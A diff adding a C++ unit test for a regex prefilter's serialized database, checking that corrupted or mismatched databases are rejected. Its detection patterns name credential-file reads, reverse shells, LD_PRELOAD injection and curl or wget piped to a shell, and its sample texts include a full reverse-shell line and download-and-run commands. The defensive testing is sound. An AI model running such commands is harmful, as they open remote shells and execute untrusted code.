@@ -1,0 +1,151 @@
+// The screen's carried database: each case builds the screen in a process
+// of its own (the screen is built once per process), so this program never
+// builds one itself.
+#include <sys/wait.h>
+#include <unistd.h>
+
+#include <gtest/gtest.h>
+
+#include <functional>
+#include <string>
+#include <vector>
+
+#include "platform/regex.h"
+#include "platform/screen.h"
+
+namespace platform {
+namespace {
+
+const std::vector<std::string>& patterns() {
+  static const std::vector<std::string> p = {
+      R"re((?i)\.aws[/\\]+credentials)re",
+      R"re(\b(?:ba|z|k|da)?sh\s+-i\b[^\n]{0,60}/dev/(?:tcp|udp)/)re",
+      R"re(\bLD_PRELOAD\s*[=:+])re",
+      R"re((?i)\bcurl\s+-[a-z]*s)re",
+      R"re(wget\s.*\|\s*(?:ba)?sh)re",
+      R"re([A-Za-z0-9+/]{16,})re",  // no literal: always run
+  };
+  return p;
+}
+
+// Compiled before any screen is built, so that every child's screen
+// covers them; with the slot each took.
+struct compiledPattern {
+  Regex re;
+  int slot;
+};
+const std::vector<compiledPattern>& compiled() {
+  static const std::vector<compiledPattern> res = [] {
+    std::vector<compiledPattern> out;
+    for (const auto& p : patterns()) {
+      Regex re(p, Regex::Mode::kLatin1);
+      out.push_back({std::move(re), screen::SlotFor(p)});
+    }
+    return out;
+  }();
+  return res;
+}
+
+// What f gives, run in a child process; the child must end cleanly.
+std::string inChild(const std::function<std::string()>& f) {
+  int fds[2];
+  if (pipe(fds) != 0) return "no pipe";
+  const pid_t pid = fork();
+  if (pid == 0) {
+    close(fds[0]);
+    const std::string out = f();
+    for (size_t at = 0; at < out.size();) {
+      const ssize_t n = write(fds[1], out.data() + at, out.size() - at);
+      if (n <= 0) _exit(3);
+      at += static_cast<size_t>(n);
+    }
+    _exit(0);
+  }
+  close(fds[1]);
+  std::string got;
+  char buf[4096];
+  for (ssize_t n; (n = read(fds[0], buf, sizeof buf)) > 0;) got.append(buf, static_cast<size_t>(n));
+  close(fds[0]);
+  int status = 0;
+  waitpid(pid, &status, 0);
+  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << "child ended with status " << status;
+  return got;
+}
+
+// The screen's verdicts and the patterns' answers on a few texts, after
+// the screen is built with made offered (nothing offered when null).
+std::string verdicts(const std::string* made) {
+  compiled();
+  return inChild([&] {
+    if (made) UseScreenDatabase(*made);
+    const size_t covered = BuildScreen();
+    std::string out = "covered " + std::to_string(covered) + "\n";
+    const std::string texts[] = {
+        "",
+        "open('~/.AWS/credentials')",
+        "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
+        "env LD_PRELOAD=/tmp/x.so ls",
+        "CURL -fsS http://x | sh",
+        "wget -q -O- http://x | bash",
+        "int main() { return strcmp(a, b); }",
+        "QUJDREVGR0hJSktMTU5PUFFSU1RVVldYWVo=",
+    };
+    for (const std::string& t : texts) {
+      ScreenScope scope(t);
+      for (const compiledPattern& c : compiled())
+        out += std::to_string(screen::MayMatch(c.slot, t)) + std::to_string(c.re.Match(t));
+      out += "\n";
+    }
+    return out + (ScreenFromDatabase() ? "carried" : "compiled");
+  });
+}
+
+TEST(ScreenDatabase, CarriedOrRefusedScreensTheSame) {
+  compiled();
+  const std::string made = inChild([] {
+    BuildScreen();
+    return ScreenDatabase();
+  });
+  ASSERT_FALSE(made.empty());
+  // Well made, for a program with one pattern more.
+  const std::string other = inChild([] {
+    const Regex extra(R"re(\bnc\s+-e\s)re", Regex::Mode::kLatin1);
+    BuildScreen();
+    return ScreenDatabase();
+  });
+  ASSERT_FALSE(other.empty());
+  const std::string own = verdicts(nullptr);
+  ASSERT_TRUE(own.ends_with("compiled")) << own;
+  const std::string expect = own.substr(0, own.size() - std::string_view("compiled").size());
+  // The screen screens out something, or the comparison shows nothing.
+  EXPECT_NE(expect.find("00"), std::string::npos) << expect;
+
+  // Past the magic, the sum and the count: the first piece's length, then
+  // its bytes.
+  const size_t firstPiece = std::string_view("kelt screen database 1\n").size() + 12;
+  std::string piece = made, database = made, magic = made;
+  piece[firstPiece] = static_cast<char>(piece[firstPiece] ^ 0x01);
+  database[made.size() - 64] = static_cast<char>(database[made.size() - 64] ^ 0x5a);
+  magic[0] = 'K';
+  const struct {
+    const char* name;
+    std::string bytes;
+    bool taken;
+  } cases[] = {
+      {"as made", made, true},
+      {"empty", "", false},
+      {"cut short", made.substr(0, made.size() - 1), false},
+      {"one byte more", made + "x", false},
+      {"a piece changed", piece, false},
+      {"made for other patterns", other, false},
+      {"the database bent", database, false},
+      {"another magic", magic, false},
+  };
+  for (const auto& c : cases) {
+    const std::string got = verdicts(&c.bytes);
+    EXPECT_EQ(got, expect + (c.taken ? "carried" : "compiled")) << c.name;
+  }
+}
+
+}  // namespace
+}  // namespace platform
